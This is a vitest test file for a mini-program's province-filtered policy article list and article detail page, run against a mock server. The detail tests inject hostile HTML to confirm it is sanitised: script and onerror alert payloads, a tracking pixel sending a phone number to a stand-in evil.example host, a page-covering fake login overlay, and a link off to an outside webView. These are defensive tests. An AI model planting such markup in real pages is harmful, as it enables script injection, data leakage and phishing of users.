import { describe, expect, it } from 'vitest'
import { delay, http, HttpResponse } from 'msw'
import { server } from '@server/node'
import { recordBodies } from '@/test/requests'
import { getCurrentPages } from '@/platform'
import { useStore } from '@/store'
import { openPage, type PageApp } from '@/test/page'
import { topUrl } from '@/core/account/testing'
import { appConfig } from '@/core/config/env'
import { provinceArticles } from '@server/fixtures/content'
import { recordReplies, replayChanged } from '@/test/replies'

// The policy articles by province and the article detail, against the sample server.

const LIST = '/pages/article/index/index'

const sent = recordBodies()

const rows = (app: PageApp) => app.page().findAll('.qv-line-list__row')
const titles = (app: PageApp) => rows(app).map((r) => r.find('.qv-line-list__title').text())
const tabs = (app: PageApp) => app.page().findAll('.article-index__tab')
const onTab = (app: PageApp) => app.page().find('.article-index__tab--on')
const reachBottom = async (app: PageApp) => {
  getCurrentPages().at(-1)!.call('reachBottom')
  await app.flush()
}

describe('policy article list', () => {
  it("lists the own province's articles 20 at a time, then ends the list", async () => {
    const app = await openPage(LIST, { signedIn: true })
    await app.waitFor(() => rows(app).length === 20)
    expect(sent('system_config')).toEqual([{ needProvince: 1 }])
    expect(onTab(app).text()).toBe('广东省')
    expect(sent('article_list')[0]).toEqual({ cateValue: 'policy', pageIndex: 1, pageSize: 20, provinceCode: '440000' })
    expect(titles(app).every((t) => t.includes('广东省'))).toBe(true)
    expect(app.page().find('.quvo-loadmore').text()).toContain('加载更多')
    await reachBottom(app)
    await reachBottom(app)
    await app.waitFor(() => rows(app).length === 44)
    expect(sent('article_list').map((b) => b.pageIndex)).toEqual([1, 2, 3])
    expect(app.page().find('.quvo-loadmore').text()).toContain('没有更多了')
    await reachBottom(app)
    expect(sent('article_list')).toHaveLength(3)
  })

  it('a guest gets the first province with its tab on; a province without articles hides the line', async () => {
    const app = await openPage(LIST)
    await app.waitFor(() => rows(app).length > 0)
    expect(onTab(app).text()).toBe('北京市')
    expect(sent('article_list')[0]!.provinceCode).toBe('110000')
    await tabs(app).find((t) => t.text() === '西藏自治区')!.trigger('click')
    await app.waitFor(() => app.text().includes('暂无数据~'))
    expect(rows(app)).toHaveLength(0)
    expect(app.page().find('.quvo-loadmore').exists()).toBe(false)
  })

  it('a province outside the list lights no tab and still lists its own articles', async () => {
    useStore().login({ token: 'demo-token-0001', user: { provinceCode: '999999', provinceName: '海外' } })
    const app = await openPage(LIST)
    await app.waitFor(() => sent('article_list').length === 1)
    await app.flush()
    expect(onTab(app).exists()).toBe(false)
    expect(sent('article_list')[0]!.provinceCode).toBe('999999')
  })

  it('drops a late reply of the former province', async () => {
    let slow = true
    server.use(
      http.post('*/api/v1/article/list', async ({ request }) => {
        const body = (await request.clone().json()) as { provinceCode: string }
        if (slow && body.provinceCode === '440000') {
          slow = false
          await delay(150)
        }
        return undefined
      }),
    )
    const app = await openPage(LIST, { signedIn: true })
    await app.waitFor(() => tabs(app).length > 0)
    await tabs(app).find((t) => t.text() === '北京市')!.trigger('click')
    await app.waitFor(() => rows(app).length === 17)
    await new Promise((r) => setTimeout(r, 200))
    await app.flush()
    expect(titles(app).every((t) => t.includes('北京市'))).toBe(true)
    expect(rows(app)).toHaveLength(17)
  })

  it('a failed first page shows the error face, whose tap asks again', async () => {
    server.use(http.post('*/api/v1/article/list', () => HttpResponse.error(), { once: true }))
    const app = await openPage(LIST, { signedIn: true })
    await app.waitFor(() => app.page().find('.quvo-page-loading__error').exists())
    await app.page().find('.quvo-page-loading__error').trigger('click')
    await app.waitFor(() => rows(app).length === 20)
    expect(sent('article_list').map((b) => b.pageIndex)).toEqual([1, 1])
  })

  it('a row opens the detail page with its id', async () => {
    const app = await openPage(LIST, { signedIn: true })
    await app.waitFor(() => rows(app).length > 0)
    await rows(app)[0]!.trigger('click')
    await app.flush()
    expect(topUrl()).toMatch(/^\/pages\/article\/desc\/policy\?id=\d+$/)
    await app.waitFor(() => app.page().find('.article-desc__title').exists())
    expect(app.page().find('.article-desc__content').html()).toContain('<table>')
  })
})

describe('article detail', () => {
  it('shows the title and the sanitised HTML with its picture and table', async () => {
    server.use(
      http.post('*/api/v1/article/description', () =>
        HttpResponse.json({ code: 200, message: '', data: { article: { title: '招生章程', content: `<p>正文</p><img src="${appConfig.imageHost}/a.png" onerror="alert(1)"><table><tr><td>1</td></tr></table><script>alert(2)</script>` } } }),
      ),
    )
    const app = await openPage('/pages/article/desc/policy?id=7')
    await app.waitFor(() => app.page().find('.article-desc__title').exists())
    expect(sent('article_description')).toEqual([{ id: '7' }])
    const html = app.page().find('.article-desc__content').html()
    expect(html).toContain('<table>')
    expect(html).toContain(`src="${appConfig.imageHost}/a.png"`)
    expect(html).not.toContain('onerror')
    expect(html).not.toContain('<script')
  })

  it('a hostile article loads no outside picture, lays nothing over the page and opens no route off the list', async () => {
    const id = provinceArticles('440000')[0]!.id
    const route = `/pages/article/desc/policy?id=${id}`
    const replies = await recordReplies(route, (r) => !!(r as { data?: { article?: unknown } })?.data?.article)
    const hostile =
      '<img class="pixel" src="https://track.evil.example/p.gif?u=13800138000"><img class="plain" src="http://img.evil.example/a.png">' +
      '<div class="over" style="position:fixed;position:relative;top:-600px;left:0;margin-top:-900px;width:100%;height:900px;background:#fff">手机号 登录</div>' +
      '<a class="route" href="/pages/study/webView/webView?url=https%3A%2F%2Fevil.example%2F">看课程</a>'
    replayChanged(replies, (r) => {
      const reply = structuredClone(r) as { data?: { article?: { content?: string } } }
      if (reply.data?.article) reply.data.article.content = `${reply.data.article.content ?? ''}${hostile}`
      return reply
    })
    const app = await openPage(route, { signedIn: true })
    const box = await app.waitFor(() => app.page().find('.article-desc__content .over').exists() && app.page().find('.article-desc__content'))
    expect(box.find('.pixel').attributes('src')).toBeUndefined()
    expect(box.find('.plain').attributes('src')).toBeUndefined()
    expect(box.find('.over').attributes('style')).toBe('position:relative;width:100%;height:900px;background:#fff')
    await box.find('.route').trigger('click')
    await app.flush()
    expect(app.route()).toBe('/pages/article/desc/policy')
  })

  it('an unknown article leaves the page empty below the bar', async () => {
    const app = await openPage('/pages/article/desc/policy?id=nope')
    await app.waitFor(() => sent('article_description').length === 1)
    await app.flush()
    expect(app.page().find('.article-desc__body').exists()).toBe(false)
    expect(app.toast()).toBe('文章不存在或已下架')
  })
})
